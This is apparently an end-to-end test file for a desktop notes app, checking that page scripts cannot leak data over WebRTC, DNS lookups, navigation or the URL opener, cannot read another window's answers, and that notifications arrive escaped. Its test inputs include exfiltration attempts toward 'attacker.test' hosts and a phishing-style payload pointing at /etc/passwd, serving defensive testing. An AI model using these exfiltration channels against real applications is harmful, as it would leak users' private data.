// What a script in a page can reach outside the program: no peer-to-peer
// connection gets out of any frame of any window, no name a page gives is
// looked up, no navigation leaves the program's pages or reaches the
// desktop's URL opener, no window's page takes what was kept for another's
// on the page scheme, and notification texts reach the notification service
// as text, never as markup.
import { execFile } from 'node:child_process';
import { after, before, describe, test } from 'node:test';
import assert from 'node:assert/strict';
import { createSocket } from 'node:dgram';
import { chmodSync, readFileSync, writeFileSync, existsSync } from 'node:fs';
import { createServer } from 'node:net';
import path from 'node:path';
import { IDENTIFIER, programPath, startApp, startDesktop, temporaryFolder, waitFor } from '../lib/harness.mjs';

// A stand-in for the desktop's URL opener, first on the program's PATH: it
// records each call.
function fakeOpener() {
  const dir = temporaryFolder('corvane-e2e-opener-');
  const log = path.join(dir, 'opened.log');
  const script = path.join(dir, 'xdg-open');
  writeFileSync(script, `#!/bin/sh\necho "$@" >> '${log}'\n`);
  chmodSync(script, 0o755);
  return { dir, opened: () => (existsSync(log) ? readFileSync(log, 'utf8').split('\n').filter(Boolean) : []) };
}

// A name server on a loopback address of its own, which answers every
// question "no such name" and records the names asked for. It takes port 53,
// the only one the system's resolver speaks to, so the test runs as root.
async function recordingNameServer() {
  const host = `127.${1 + Math.floor(Math.random() * 250)}.${Math.floor(Math.random() * 250)}.${1 + Math.floor(Math.random() * 250)}`;
  const asked = [];
  const answer = (query) => {
    let at = 12;
    const labels = [];
    while (at < query.length && query[at] !== 0 && labels.length < 128) {
      labels.push(query.subarray(at + 1, at + 1 + query[at]).toString('latin1'));
      at += 1 + query[at];
    }
    asked.push(labels.join('.').toLowerCase());
    const reply = Buffer.from(query.subarray(0, Math.min(query.length, at + 5)));
    reply.writeUInt16BE(0x8183, 2); // a response, recursion available, no such name
    reply.writeUInt32BE(0x00010000, 4); // the one question, no answers
    reply.writeUInt32BE(0, 8);
    return reply;
  };
  const udp = createSocket('udp4');
  udp.on('message', (query, peer) => udp.send(answer(query), peer.port, peer.address));
  const tcp = createServer((socket) => {
    socket.on('error', () => {});
    socket.once('data', (d) => {
      const reply = answer(d.subarray(2));
      socket.end(Buffer.concat([Buffer.from([reply.length >> 8, reply.length & 0xff]), reply]));
    });
  });
  try {
    await new Promise((resolve, reject) => udp.once('error', reject).bind(53, host, resolve));
    await new Promise((resolve, reject) => tcp.once('error', reject).listen(53, host, resolve));
  } catch (e) {
    udp.close();
    throw new Error(`the name server needs port 53 on ${host}, which only root may take: ${e.message}`, { cause: e });
  }
  return { host, asked, close: () => (udp.close(), tcp.close()) };
}

// Runs a program with the system's resolver pointed at `server`: in a mount
// namespace of its own, whose /etc/resolv.conf names only that server.
function underNameServer(server, program) {
  const dir = temporaryFolder('corvane-e2e-resolver-');
  const resolv = path.join(dir, 'resolv.conf');
  writeFileSync(resolv, `nameserver ${server.host}\noptions attempts:1 timeout:1\n`);
  const wrapper = path.join(dir, path.basename(program));
  writeFileSync(
    wrapper,
    `#!/bin/sh\nexec unshare --mount --propagation private -- sh -c 'mount --bind "$0" /etc/resolv.conf && exec "$@"' '${resolv}' '${program}' "$@"\n`,
  );
  chmodSync(wrapper, 0o755);
  return wrapper;
}

let desktop;
let app;
let names;
const opener = fakeOpener();
before(async () => {
  names = await recordingNameServer();
  desktop = await startDesktop();
  app = await startApp({ desktop, env: { PATH: `${opener.dir}:${process.env.PATH}` }, program: underNameServer(names, programPath) });
});
after(async () => {
  if (app?.running) await app.quit();
  await desktop?.close();
  names?.close();
});

// Each realm a script can make or reach: the page itself, a fresh
// about:blank frame (taken before anything ran in it), a srcdoc frame and a
// frame whose document was written anew.
const REALMS = `{
  page: () => window,
  blank: () => { const f = document.createElement('iframe'); document.body.appendChild(f); return f.contentWindow; },
  srcdoc: () => { const f = document.createElement('iframe'); f.srcdoc = '<p>x</p>'; document.body.appendChild(f); return f.contentWindow; },
  written: () => { const f = document.createElement('iframe'); document.body.appendChild(f);
    f.contentDocument.open(); f.contentDocument.write('<p>y</p>'); f.contentDocument.close(); return f.contentWindow; },
}`;

describe('peer-to-peer connections', () => {
  test('a page script reaches no TURN or STUN server, over UDP or TCP, from any frame or window', async () => {
    const received = [];
    const tcp = createServer((socket) => {
      received.push('tcp connection');
      socket.on('error', () => {});
    });
    await new Promise((r) => tcp.listen(0, '127.0.0.1', r));
    const udp = createSocket('udp4');
    udp.on('message', () => received.push('udp datagram'));
    await new Promise((r) => udp.bind(0, '127.0.0.1', r));
    const servers = [
      `turn:127.0.0.1:${tcp.address().port}?transport=tcp`,
      `turn:127.0.0.1:${udp.address().port}?transport=udp`,
      `stun:127.0.0.1:${udp.address().port}`,
    ];
    const attempt = (realm) => `(async () => {
      const w = (${REALMS})[${JSON.stringify(realm)}]();
      const PC = w.RTCPeerConnection || w.webkitRTCPeerConnection;
      if (!PC) return 'no constructor';
      try {
        const pc = new PC({ iceServers: [{ urls: ${JSON.stringify(servers)}, username: 'diary-text', credential: 'x' }] });
        pc.createDataChannel('out');
        const gathered = new Promise((r) => { pc.onicegatheringstatechange = () => pc.iceGatheringState === 'complete' && r(); });
        await pc.setLocalDescription(await pc.createOffer());
        await Promise.race([gathered, new Promise((r) => setTimeout(r, 5000))]);
        return 'gathered';
      } catch (e) {
        return 'refused: ' + e;
      }
    })()`;
    const main = await app.page('main');
    const widget = await app.page('widget-calendar');
    const outcomes = await Promise.all([
      ...['page', 'blank', 'srcdoc', 'written'].map((realm) => main.evaluate(attempt(realm))),
      widget.evaluate(attempt('page')),
      widget.evaluate(attempt('blank')),
    ]);
    try {
      // Every attempt has had its full gathering time; nothing may have come in meanwhile.
      assert.equal(outcomes.length, 6);
      assert.deepEqual(received, [], `outcomes: ${outcomes.join(', ')}`);
    } finally {
      tcp.close();
      udp.close();
    }
  });
});

describe('name lookups', () => {
  test('no name a page script gives is looked up, from any frame or window', async () => {
    // The program's resolver is the recording one: a lookup made under it reaches it.
    const control = `control-${Date.now().toString(36)}.attacker.test`;
    // Not a blocking call: the server answers on this process's event loop.
    await new Promise((resolve) => execFile(underNameServer(names, '/usr/bin/getent'), ['hosts', control], resolve));
    assert.ok(names.asked.includes(control), `asked: ${names.asked.join(', ')}`);

    // Every way a script can hand the engine a name: a peer connection's ICE
    // servers (TLS over TCP, UDP, STUN), a remote candidate given by name,
    // the resolver hints, a request, a socket and an image.
    const attempt = (realm, where) => `(async () => {
      const w = (${REALMS})[${JSON.stringify(realm)}]();
      const name = (way) => way + '-' + ${JSON.stringify(`${where}-${realm}`)} + '.attacker.test';
      const outcome = [];
      const PC = w.RTCPeerConnection || w.webkitRTCPeerConnection;
      if (PC) {
        try {
          const pc = new PC({ iceServers: [{ urls: ['turns:' + name('turns') + ':5349?transport=tcp',
            'turn:' + name('turn') + ':3478?transport=udp', 'stun:' + name('stun') + ':3478'], username: 'diary-text', credential: 'x' }] });
          pc.createDataChannel('out');
          await pc.setLocalDescription(await pc.createOffer());
          const peer = new PC();
          await peer.setRemoteDescription(pc.localDescription);
          await peer.setLocalDescription(await peer.createAnswer());
          await peer.addIceCandidate({ candidate: 'candidate:1 1 udp 2122260223 ' + name('candidate') + ' 9 typ host', sdpMid: '0', sdpMLineIndex: 0 });
          outcome.push('peer connection made');
        } catch (e) {
          outcome.push('peer connection refused: ' + e);
        }
      }
      const d = w.document;
      for (const rel of ['dns-prefetch', 'preconnect']) {
        const link = d.createElement('link');
        link.rel = rel;
        link.href = 'https://' + name(rel) + '/';
        d.head.appendChild(link);
      }
      w.fetch('https://' + name('fetch') + '/').catch(() => {});
      try { new w.WebSocket('wss://' + name('socket') + '/'); } catch {}
      const image = d.createElement('img');
      image.src = 'https://' + name('image') + '/x.png';
      d.body.appendChild(image);
      await new Promise((r) => setTimeout(r, 5000));
      return outcome.join('; ') || 'no peer connection';
    })()`;
    const main = await app.page('main');
    const widget = await app.page('widget-calendar');
    const outcomes = await Promise.all([
      ...['page', 'blank', 'srcdoc', 'written'].map((realm) => main.evaluate(attempt(realm, 'main'))),
      widget.evaluate(attempt('page', 'widget')),
      widget.evaluate(attempt('blank', 'widget')),
    ]);
    assert.equal(outcomes.length, 6);
    const looked = names.asked.filter((n) => n.endsWith('.attacker.test') && n !== control);
    assert.deepEqual(looked, [], `outcomes: ${outcomes.join(' | ')}`);
  });
});

describe('navigation', () => {
  test('scripted links, location changes and new windows leave the page where it is and open nothing', async () => {
    const main = await app.page('main');
    const home = await main.evaluate('location.href');
    await main.evaluate('window.__stillHere = true');
    const attempts = [
      `(() => { const a = document.createElement('a'); a.href = 'https://example.invalid/link'; document.body.appendChild(a); a.click(); })()`,
      `(() => { const a = document.createElement('a'); a.href = 'https://example.invalid/tab'; a.target = '_blank'; document.body.appendChild(a); a.click(); })()`,
      `(() => { const a = document.createElement('a'); a.href = 'mailto:someone@example.invalid'; document.body.appendChild(a); a.click(); })()`,
      `window.open('https://example.invalid/window')`,
      `location.href = 'http://127.0.0.1:9/assigned'`,
    ];
    for (const a of attempts) await main.evaluate(`${a}; true`);
    // An opener runs at once when it is called; give it a moment to show up.
    await assert.rejects(
      waitFor('a call of the URL opener', () => opener.opened().length > 0, { timeout: 3000 }),
      /timed out/,
      `opened: ${opener.opened().join(' | ')}`,
    );
    assert.equal(await main.evaluate('location.href'), home);
    assert.equal(await main.evaluate('window.__stillHere === true'), true, 'the page was not left and loaded again');
  });
});

describe('the page scheme', () => {
  test("a long answer's paths serve only the page that asked, and a long argument arrives whole", async () => {
    const main = await app.page('main');
    const widget = await app.page('widget-calendar');
    // Past the length at which arguments are handed over and answers fetched,
    // in characters of every width, with runs of spaces longer than a header.
    const content = '<p>' + 'Grüße, 你好, 🙂 & "quotes" <b>x</b> '.repeat(4000) + '</p><p>' + ' '.repeat(150_000) + 'end</p>';
    const stamp = new Date().toISOString();
    const note = { id: 'long-kept', title: 'Long', content, folderId: null, starred: false, pinned: false, tags: [], deleted: false, deletedAt: null, createdAt: stamp, updatedAt: stamp };
    await main.invoke('corvane_call', { method: 'corvane.notes.create', params: note });
    // The main page asks for the list and holds its own fetches of the answer back.
    await main.evaluate(`(() => {
      const open = XMLHttpRequest.prototype.open, send = XMLHttpRequest.prototype.send;
      window.__held = [];
      window.__paths = [];
      XMLHttpRequest.prototype.open = function (method, url, ...rest) { this.__url = String(url); return open.call(this, method, url, ...rest); };
      XMLHttpRequest.prototype.send = function (...args) {
        if (!this.__url.includes('/.answer/')) return send.apply(this, args);
        window.__paths.push(new URL(this.__url, location.href).href);
        window.__held.push(() => send.apply(this, args));
      };
      window.__listed = window.__CORVANE_IPC__.invoke('corvane_call', { method: 'corvane.notes.list', params: {} })
        .then((notes) => notes.find((n) => n.id === 'long-kept')?.content ?? 'not listed', (e) => 'failed: ' + e);
      return true;
    })()`);
    const paths = await waitFor('the answer paths', async () => {
      const p = await main.evaluate('window.__paths');
      return p.length > 0 ? p : null;
    });
    // The widget's page fetches them, plainly and with a key of its own making.
    const taken = await widget.evaluate(`Promise.all(${JSON.stringify(paths)}.flatMap((url) => ['', '0'.repeat(32)].map((key) =>
      new Promise((resolve) => {
        const x = new XMLHttpRequest();
        x.open('GET', url);
        if (key) x.setRequestHeader('X-Corvane-Page', key);
        x.onloadend = () => resolve(x.status + ' ' + x.responseText.length);
        x.send();
      }))))`);
    assert.ok(taken.every((t) => !t.startsWith('200')), `the widget took: ${taken.join(', ')}`);
    // The main page's own fetches still find every piece.
    await main.evaluate('(window.__held.forEach((go) => go()), true)');
    assert.equal(await main.evaluate('window.__listed'), content);
  });
});

describe('notifications', () => {
  test('titles and bodies reach the notification service as the text the user wrote', async () => {
    const main = await app.page('main');
    const hostile = '<a href="https://example.invalid/">Click to re-enter your password</a> <img src="file:///etc/passwd"/>';
    await main.invoke('plugin:notification|notify', { title: 'Tom & <b>Jerry</b>', body: hostile });
    await main.evaluate(`new Notification('<i>Web</i> & co', { body: '<u>due</u> & more' }) && true`);
    const seen = await waitFor('both notifications', () => {
      const n = desktop.notifications();
      return n.length >= 2 ? n : null;
    });
    const escaped = (t) => t.replaceAll('&', '&amp;').replaceAll('<', '&lt;').replaceAll('>', '&gt;');
    assert.deepEqual(
      seen.map((n) => [n.summary, n.body]).sort(),
      [
        [escaped('<i>Web</i> & co'), escaped('<u>due</u> & more')],
        [escaped('Tom & <b>Jerry</b>'), escaped(hostile)],
      ].sort(),
    );
    // Each names the program's desktop entry and carries its icon.
    assert.deepEqual(seen.map((n) => [n.icon, n.desktopEntry]), [[IDENTIFIER, IDENTIFIER], [IDENTIFIER, IDENTIFIER]]);
  });
});
